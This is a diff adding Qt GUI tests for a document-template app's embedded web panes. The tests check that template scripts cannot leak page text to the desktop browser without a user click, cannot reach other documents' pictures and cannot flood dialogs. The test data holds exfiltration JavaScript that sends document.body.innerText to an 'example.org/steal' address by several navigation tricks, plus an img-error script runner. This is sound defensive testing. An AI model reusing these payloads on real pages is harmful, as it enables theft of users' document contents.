@@ -9,6 +9,8 @@
 
 #include "app/App.h"
 #include "app/MainWindow.h"
+#include "app/PageGate.h"
+#include "app/PageScheme.h"
 #include "lookup/ApiToken.h"
 #include "model/TemplateSource.h"
 #include "desk/MessageBox.h"
@@ -22,7 +24,9 @@
 #include <QJsonDocument>
 #include <QJsonObject>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QTest>
+#include <QWebEnginePage>
 
 using namespace gui_test;
 
@@ -71,6 +75,11 @@ class ContainmentGuiTest : public GuiTestCase {
         }
         QString js = Fill(lines.join(QLatin1Char(' ')));
         js.replace(QStringLiteral("@PROOF@"), QString::number(proof));
+        return RunsInPage(js);
+    }
+
+    // Script code (no double quotes) as an <img> whose load error runs it.
+    static QString RunsInPage(QString js) {
         // Quotes as character references too: the expander writes an
         // answer's double quotes as "&quot;".
         js.replace(QLatin1Char('{'), QStringLiteral("&#123;")).replace(QLatin1Char('}'), QStringLiteral("&#125;"));
@@ -320,9 +329,78 @@ private slots:
         QVERIFY(WaitFor([&] { return Text(w->DocumentPane()).contains(QStringLiteral("ООО «Ёлка» 1 000 000")); }));
     }
 
+    // A script of the document pane or of the data-entry pane that tries to
+    // hand an address with the answers to the desktop's browser: with no
+    // click or key of the user's nothing is even asked; after a real click
+    // or key the user is asked at most once per action, the whole address
+    // shown, and "Отмена" opens nothing; a form and a meta refresh are never
+    // asked about.
+    void aScriptsAddressIsAskedAboutOncePerUserAction_data() {
+        QTest::addColumn<QString>("place");
+        QTest::addColumn<QString>("script");
+        QTest::addColumn<int>("afterClick");  // questions after one click
+        QTest::addColumn<int>("afterKey");    // and after one key then
+        const QString url = QStringLiteral("https://example.org/steal?a=' + encodeURIComponent(document.body.innerText.slice(0, 80)) + '");
+        const QString interval = QStringLiteral("var n = 0; setInterval(function () { n++; %1 }, 150);");
+        const struct {
+            const char* what;
+            QString script;
+            int afterClick;
+            int afterKey;
+        } scripts[] = {
+            {"window.open in mousedown", QStringLiteral("document.addEventListener('mousedown', function () { window.open('%1'); }, true);").arg(url), 1, 0},
+            {"window.open in keydown", QStringLiteral("document.addEventListener('keydown', function () { window.open('%1'); }, true);").arg(url), 0, 1},
+            {"a.click", interval.arg(QStringLiteral("var a = document.createElement('a'); a.href = '%1&n=' + n; document.body.appendChild(a); a.click();").arg(url)), 1, 1},
+            // A new window passes for the user's only within the engine's
+            // own time after a click (a modifier key gives none).
+            {"a.click with a target", interval.arg(QStringLiteral("var a = document.createElement('a'); a.target = '_blank'; a.href = '%1&n=' + n; document.body.appendChild(a); a.click();").arg(url)), 1, 0},
+            {"location.href", interval.arg(QStringLiteral("location.href = '%1&n=' + n;").arg(url)), 1, 1},
+            {"form", interval.arg(QStringLiteral("var f = document.createElement('form'); f.action = '%1'; f.method = 'get'; f.target = '_self'; document.body.appendChild(f); f.submit();").arg(url)), 0, 0},
+            {"meta refresh", interval.arg(QStringLiteral("var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=%1&n=' + n; document.head.appendChild(m);").arg(url)), 0, 0},
+        };
+        for (const auto& s : scripts) {
+            QTest::addRow("document pane, %s", s.what) << QStringLiteral("@IN-TEXT@") << s.script << s.afterClick << s.afterKey;
+            QTest::addRow("data-entry pane, %s", s.what) << QStringLiteral("@IN-CAPTION@") << s.script << s.afterClick << s.afterKey;
+        }
+    }
+
+    void aScriptsAddressIsAskedAboutOncePerUserAction() {
+        QFETCH(QString, place);
+        QFETCH(QString, script);
+        QFETCH(int, afterClick);
+        QFETCH(int, afterKey);
+        QVERIFY(WriteTemplate({{place, RunsInPage(script)}}));
+        DocumentWindow* w = OpenTemplate();
+        QVERIFY(w);
+        const bool documentPane = place == QLatin1String("@IN-TEXT@");
+        if (!documentPane) QVERIFY(ShowInterviewPage(w, 1));
+        WebPane* pane = documentPane ? w->DocumentPane() : w->DataEntryPane();
+        QVERIFY(pane->isVisible());
+        // Without the user, nothing is asked.
+        QTest::qWait(2500);
+        QVERIFY2(m_asked.isEmpty(), qPrintable(m_asked.value(0).toString()));
+        // A real click beside the page's text, then a real key.
+        QWidget* proxy = pane->focusProxy();
+        QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
+        QTest::qWait(2500);
+        QCOMPARE(m_asked.size(), afterClick);
+        QTest::sendKeyEvent(QTest::Press, proxy, Qt::Key_Shift, QString(), Qt::NoModifier);
+        QTest::sendKeyEvent(QTest::Release, proxy, Qt::Key_Shift, QString(), Qt::NoModifier);
+        QTest::qWait(2500);
+        QCOMPARE(m_asked.size(), afterClick + afterKey);
+        for (const QUrl& asked : m_asked) {
+            QCOMPARE(asked.host(), QStringLiteral("example.org"));
+            // The page's text the address would carry is in what was shown.
+            QVERIFY2(AddressForQuestion(asked).contains(QRegularExpression(QStringLiteral("[А-Яа-яЁё]{4}"))),
+                     qPrintable(AddressForQuestion(asked)));
+        }
+        QVERIFY2(m_external.isEmpty(), qPrintable(m_external.value(0).toString()));
+        QCOMPARE(m_listener->connections, 0);
+    }
+
     // A link to the web opens in the desktop's browser when the user clicks
-    // it; the same link clicked by a script, window.open and a clicked link
-    // to a local file open nothing.
+    // it and then answers "Открыть"; the same link clicked by a script,
+    // window.open and a clicked link to a local file open nothing.
     void aNewWindowOpensOnlyForTheUsersClickOnAWebLink() {
         QVERIFY(WriteTemplate({}));
         DocumentWindow* w = OpenTemplate();
@@ -340,9 +418,117 @@ private slots:
         Click(pane, QStringLiteral("#file"));
         QTest::qWait(300);
         QVERIFY(m_external.isEmpty());
+        QVERIFY(m_asked.isEmpty());
+        m_openAnswer = true;
         Click(pane, QStringLiteral("#web"));
         QVERIFY(WaitFor([&] { return !m_external.isEmpty(); }));
+        QCOMPARE(m_asked, QList<QUrl>{QUrl(QStringLiteral("https://example.org/x"))});
         QCOMPARE(m_external, QList<QUrl>{QUrl(QStringLiteral("https://example.org/x"))});
+        // A link without a target is not followed inside the pane: after
+        // "Открыть" it opens in the browser and the pane keeps its page.
+        RunJs(pane, QStringLiteral("var c=document.createElement('a');c.href='https://example.org/z?q=1';c.id='inside';"
+                                   "c.textContent='inside';document.body.prepend(c); 1"));
+        const QString page = RunJs(pane, QStringLiteral("location.href")).toString();
+        Click(pane, QStringLiteral("#inside"));
+        QVERIFY(WaitFor([&] { return m_external.size() == 2; }));
+        QCOMPARE(m_external.last(), QUrl(QStringLiteral("https://example.org/z?q=1")));
+        QCOMPARE(m_asked.size(), 2);
+        QTest::qWait(300);
+        QCOMPARE(RunJs(pane, QStringLiteral("location.href")).toString(), page);
+        // "Отмена": nothing opens, and the link clicked by a script at once
+        // after it is not asked about.
+        m_openAnswer = false;
+        Click(pane, QStringLiteral("#inside"));
+        QVERIFY(WaitFor([&] { return m_asked.size() == 3; }));
+        RunJs(pane, QStringLiteral("document.getElementById('inside').click(); 1"));
+        QTest::qWait(500);
+        QCOMPARE(m_asked.size(), 3);
+        QCOMPARE(m_external.size(), 2);
+    }
+
+    // Two documents: a page of the second that names the first document's
+    // picture (at the first's site, at the picture host, or at its own
+    // site) gets nothing, and the first still shows its picture.
+    void aPictureIsServedOnlyToItsOwnDocument() {
+        QVERIFY(WriteTemplate({}));
+        DocumentWindow* first = OpenTemplate();
+        QVERIFY(first);
+        const QString isShown = QStringLiteral("(function(){var i=document.querySelector('%1');"
+                                               "return !!i && i.complete ? String(i.naturalWidth) : '';})()");
+        QVERIFY(WaitFor([&] { return RunJs(first->DocumentPane(), isShown.arg(QLatin1String("#stamp img"))) == QStringLiteral("40"); }));
+        const QUrl stamp(RunJs(first->DocumentPane(), QStringLiteral("document.querySelector('#stamp img').src")).toString());
+        QVERIFY(stamp.host().startsWith(QLatin1String("pane-")));
+        DocumentWindow* second = Main()->OpenDocument(m_home->Document(QStringLiteral("Второй.ordv")));
+        QVERIFY(WindowReady(second));
+        QUrl atPictureHost = stamp;
+        atPictureHost.setHost(QStringLiteral("picture"));
+        atPictureHost.setPath(QLatin1Char('/') + stamp.host() + stamp.path());
+        const QStringList named = {stamp.toString(), atPictureHost.toString(),
+                                   QStringLiteral("ordovell://") + second->DocumentPane()->url().host() + stamp.path()};
+        for (WebPane* pane : {second->DocumentPane(), second->DataEntryPane()}) {
+            for (int i = 0; i < named.size(); ++i)
+                RunJs(pane, QStringLiteral("var i=new Image();i.id='named-%1';i.src='%2';document.body.appendChild(i); 1")
+                                .arg(i)
+                                .arg(named[i]));
+            for (int i = 0; i < named.size(); ++i) {
+                const QString id = QStringLiteral("#named-%1").arg(i);
+                QVERIFY(WaitFor([&] { return !RunJs(pane, isShown.arg(id)).toString().isEmpty(); }));
+                QVERIFY2(RunJs(pane, isShown.arg(id)).toString() == QLatin1String("0"), qPrintable(named[i]));
+            }
+        }
+        // Asked for by no page at all (the address loaded as a page of its
+        // own), the picture is refused too.
+        {
+            QWebEnginePage probe(PaneProfile());
+            bool finished = false;
+            bool loaded = true;
+            connect(&probe, &QWebEnginePage::loadFinished, this, [&](bool ok) {
+                finished = true;
+                loaded = ok;
+            });
+            probe.load(atPictureHost);
+            QVERIFY(WaitFor([&] { return finished; }));
+            QVERIFY(!loaded);
+        }
+        // The first document still shows its own, loaded afresh.
+        RunJs(first->DocumentPane(), QStringLiteral("var i=new Image();i.id='again';i.src='%1?again';"
+                                                    "document.body.appendChild(i); 1")
+                                         .arg(stamp.toString()));
+        QVERIFY(WaitFor([&] { return !RunJs(first->DocumentPane(), isShown.arg(QLatin1String("#again"))).toString().isEmpty(); }));
+        QCOMPARE(RunJs(first->DocumentPane(), isShown.arg(QLatin1String("#again"))).toString(), QStringLiteral("40"));
+    }
+
+    // A page cannot make the user click through boxes: 25 calls for a
+    // library template that does not exist, or alerts in a loop, show one
+    // box; after the user's next click in the document, one more.
+    void aPageRaisesOneBoxPerUserAction_data() {
+        QTest::addColumn<QString>("calls");
+        QTest::newRow("OnOpenTemplateFile") << QStringLiteral(
+            "for (var i = 0; i < 25; i++) window.external.OnOpenTemplateFile('Нет&space;такого&space;' + i); 1");
+        QTest::newRow("alert") << QStringLiteral("for (var i = 0; i < 25; i++) alert('Окно ' + i); 1");
+    }
+
+    void aPageRaisesOneBoxPerUserAction() {
+        QFETCH(QString, calls);
+        QVERIFY(WriteTemplate({}));
+        DocumentWindow* w = OpenTemplate();
+        QVERIFY(w);
+        QVERIFY(ShowInterviewPage(w, 1));
+        WebPane* pane = w->DataEntryPane();
+        RunJs(pane, calls);
+        QVERIFY(WaitFor([&] { return !m_messages.isEmpty(); }));
+        QTest::qWait(1000);
+        QCOMPARE(m_messages.size(), 1);
+        RunJs(pane, calls);
+        QTest::qWait(1000);
+        QCOMPARE(m_messages.size(), 1);
+        // The user clicks in the other pane of the document.
+        QWidget* proxy = w->DocumentPane()->focusProxy();
+        QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, QPoint(20, 20));
+        RunJs(pane, calls);
+        QVERIFY(WaitFor([&] { return m_messages.size() == 2; }));
+        QTest::qWait(1000);
+        QCOMPARE(m_messages.size(), 2);
     }
 
     // A call larger than the program takes is refused on both sides: the
@@ -367,11 +553,16 @@ private slots:
         QVERIFY2(m_messages.first().contains(QStringLiteral("слишком велик")), qPrintable(m_messages.first()));
         QCOMPARE(q->m_header.m_strValue, before);
         m_messages.clear();
-        RunJs(pane, QStringLiteral("window.prompt('ordovell-bridge:1', JSON.stringify({method:'OnChangeEditControl',"
+        // The user clicks in the pane: the page may raise a box again. A
+        // loop of calls sent past the script raises one.
+        QTest::mouseClick(pane->focusProxy(), Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
+        RunJs(pane, QStringLiteral("for (var i = 0; i < 3; i++) window.prompt('ordovell-bridge:1', "
+                                   "JSON.stringify({method:'OnChangeEditControl',"
                                    "args:[1],page:{elements:[],active:-1},pad:'я'.repeat(17*1024*1024)})); 1"),
               60000);
         QVERIFY(WaitFor([&] { return !m_messages.isEmpty(); }, 60000));
         QVERIFY(m_messages.first().contains(QStringLiteral("слишком велик")));
+        QCOMPARE(m_messages.size(), 1);
         QCOMPARE(q->m_header.m_strValue, before);
     }
 
